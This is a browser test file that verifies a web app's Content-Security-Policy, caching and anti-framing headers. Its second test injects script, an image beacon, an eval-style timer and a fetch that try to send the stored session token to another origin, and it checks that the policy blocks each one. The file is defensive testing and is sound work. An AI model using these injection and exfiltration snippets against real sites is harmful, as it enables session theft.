// The web app's lock: the headers its files come with, and what the browser then refuses to a script
// or markup that got into the page. (Every other browser test fails on any refusal of the app's own
// doing: support/policy.ts.)
import { describe, expect, it } from 'vitest';
import { signIn, useBrowser } from '../support/browser';
import { takePolicyViolations } from '../support/policy';
import { DEMO_PASSWORD } from '../support/system';

const ctx = useBrowser();

const directives = (policy: string) =>
  new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/) as [string, ...string[]])
      .map(([k, ...v]) => [k, v]),
  );

describe("the web app's files", () => {
  it('come with a policy that lets in only the app, its backend and no eval, and are cached by their names', async () => {
    const page = await fetch(`${ctx.webUrl}/network/tree`);
    const html = await page.text();
    const script = /<script src="([^"]+)"/.exec(html)![1]!;
    const bundle = await fetch(`${ctx.webUrl}${script}`);
    for (const res of [page, bundle]) {
      const policy = directives(res.headers.get('content-security-policy') ?? '');
      expect(policy.get('default-src')).toEqual(["'none'"]);
      expect(policy.get('script-src')).toEqual(["'self'"]);
      expect(policy.get('connect-src')).toEqual([new URL(ctx.apiUrl).origin, 'blob:']);
      expect(policy.get('img-src')).toEqual(["'self'", new URL(ctx.apiUrl).origin]);
      expect(policy.get('frame-ancestors')).toEqual(["'none'"]);
      expect(res.headers.get('content-security-policy')).not.toMatch(/unsafe-(eval|inline)/);
      expect(res.headers.get('x-content-type-options')).toBe('nosniff');
      expect(res.headers.get('referrer-policy')).toBe('no-referrer');
    }
    expect(page.headers.get('cache-control')).toBe('no-cache');
    expect(bundle.headers.get('cache-control')).toBe('public, max-age=31536000, immutable');
  });
});

describe('under the policy, the signed-in page', () => {
  it('runs no injected script or eval, and sends nothing to another site, so the stored session stays put', async () => {
    const { page } = ctx;
    await page.goto(ctx.webUrl);
    await signIn(page, '9000000005', DEMO_PASSWORD);
    expect(await page.evaluate(() => localStorage.getItem('user_session'))).toContain('token');
    // Somewhere else to send a stolen session: the harness's own endpoint, another origin.
    const elsewhere = `${ctx.fixturesUrl}/members`;
    const outcome = await page.evaluate(async (to) => {
      const w = window as unknown as { stolen?: string; evaluated?: string };
      const script = document.createElement('script');
      script.textContent = "window.stolen = localStorage.getItem('user_session')";
      document.body.append(script);
      const img = document.createElement('img');
      img.src = `${to}?s=${encodeURIComponent(localStorage.getItem('user_session') ?? '')}`;
      document.body.append(img);
      // A text run as code, from the page's own timers (what the test itself runs is exempt).
      (setTimeout as unknown as (code: string, ms: number) => void)("window.evaluated = 'ran'", 0);
      let sent = 'sent';
      try {
        await fetch(to, { method: 'POST', body: localStorage.getItem('user_session') });
      } catch (err) {
        sent = (err as Error).name;
      }
      await new Promise((r) => setTimeout(r, 200));
      return { stolen: w.stolen ?? null, evaluated: w.evaluated ?? null, sent };
    }, elsewhere);
    expect(outcome).toEqual({ stolen: null, evaluated: null, sent: 'TypeError' });
    const refused = takePolicyViolations().join('\n');
    for (const directive of [
      'script-src-elem inline',
      'script-src eval',
      `img-src ${elsewhere}`,
      `connect-src ${elsewhere}`,
    ]) {
      expect(refused).toContain(directive);
    }
  });

  it('cannot be shown inside another site', async () => {
    const { page } = ctx;
    await page.setContent(`<iframe src="${ctx.webUrl}" width="390" height="600"></iframe>`);
    const frame = page.frames()[1]!;
    await expect.poll(() => frame.evaluate(() => location.href).catch(() => 'gone')).not.toBe(`${ctx.webUrl}/`);
    expect(await frame.evaluate(() => document.getElementById('root')).catch(() => null)).toBeNull();
    expect(takePolicyViolations().join('\n')).toMatch(/frame-ancestors/);
  });
});
